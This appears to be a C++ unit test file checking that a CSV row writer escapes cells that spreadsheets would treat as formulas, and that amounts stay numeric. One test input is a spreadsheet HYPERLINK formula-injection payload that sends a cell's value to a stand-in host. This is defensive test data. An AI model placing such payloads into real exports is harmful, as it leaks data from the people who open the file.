// The rows' CSV as a spreadsheet opens it: a text cell that a spreadsheet would take for a
// formula is written as text (quoted, a single quote before it), amounts stay numbers, and
// reading one leading single quote away from a quoted cell gives every text back.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "csv_rows.h"
#include "refhost/outputs/row_output.h"

namespace cuopr::refhost {
namespace {

class TextOutput : public RunOutput {
public:
  TextOutput() : RunOutput("memory") {}
  void put_in_place() override {}
  std::string text;

protected:
  void write_out(std::string_view bytes) override { text.append(bytes); }
  void finish_writing() override {}
};

std::string csv_of(const std::string& employee, const std::string& concept_code, double amount,
                   std::int64_t payable = 1250) {
  TextOutput out;
  RowWriter writer(RowFormat::csv, 2, out);
  Loan loan;
  loan.employee = employee;
  loan.number = "L1";
  writer.add(loan, {QueueRow{concept_code, amount, payable}});
  writer.finish();
  out.finish();
  return out.text.substr(out.text.find('\n') + 1);
}

TEST(CsvCells, TextsThatASpreadsheetTakesForAFormulaAreWrittenAsText) {
  struct Case {
    std::string employee, line;
  };
  const Case cases[] = {
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"ok\")",
       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"ok\"\")\",L1,CAP,12.5,12.50\n"},
      {"=1+1", "\"'=1+1\",L1,CAP,12.5,12.50\n"},
      {"+41", "\"'+41\",L1,CAP,12.5,12.50\n"},
      {"-2+3", "\"'-2+3\",L1,CAP,12.5,12.50\n"},
      {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\",L1,CAP,12.5,12.50\n"},
      {"\tE1", "\"'\tE1\",L1,CAP,12.5,12.50\n"},
      {"\rE1", "\"'\rE1\",L1,CAP,12.5,12.50\n"},
      {"'E1", "\"''E1\",L1,CAP,12.5,12.50\n"},  // so that "'=1" and "=1" stay apart
      {"'=1", "\"''=1\",L1,CAP,12.5,12.50\n"},
      {"E=1", "E=1,L1,CAP,12.5,12.50\n"},  // only the first character counts
      {"E-1", "E-1,L1,CAP,12.5,12.50\n"},
      {"O'Brien", "O'Brien,L1,CAP,12.5,12.50\n"},
      {"E1 ", "\"E1 \",L1,CAP,12.5,12.50\n"},
      {"", ",L1,CAP,12.5,12.50\n"},
  };
  for (const auto& c : cases) {
    const std::string line = csv_of(c.employee, "CAP", 12.5);
    EXPECT_EQ(line, c.line) << c.employee;
    const auto fields = testing::csv_fields(line.substr(0, line.size() - 1));
    ASSERT_EQ(fields.size(), 5u) << line;
    EXPECT_EQ(fields[0], c.employee) << line;
  }
}

TEST(CsvCells, ConceptCodesAreTextCellsAndAmountsStayNumbers) {
  EXPECT_EQ(csv_of("E1", "-CAP", 12.5), "E1,L1,\"'-CAP\",12.5,12.50\n");
  EXPECT_EQ(csv_of("E1", "CAP", -12.5, -1250), "E1,L1,CAP,-12.5,-12.50\n");
  EXPECT_EQ(csv_of("E1", "CAP", -0.01, -1), "E1,L1,CAP,-0.01,-0.01\n");
}

// A whole amount is its digits, as a spreadsheet or a reader of the JSON shows it back.
TEST(CsvCells, WholeAmountsAreWrittenAsTheirDigits) {
  EXPECT_EQ(csv_of("E1", "CAP", 100000.0, 10000000), "E1,L1,CAP,100000,100000.00\n");
  EXPECT_EQ(csv_of("E1", "CAP", -2000000.0, -200000000), "E1,L1,CAP,-2000000,-2000000.00\n");
  EXPECT_EQ(csv_of("E1", "CAP", 100000.5, 10000050), "E1,L1,CAP,100000.5,100000.50\n");
}

}  // namespace
}  // namespace cuopr::refhost
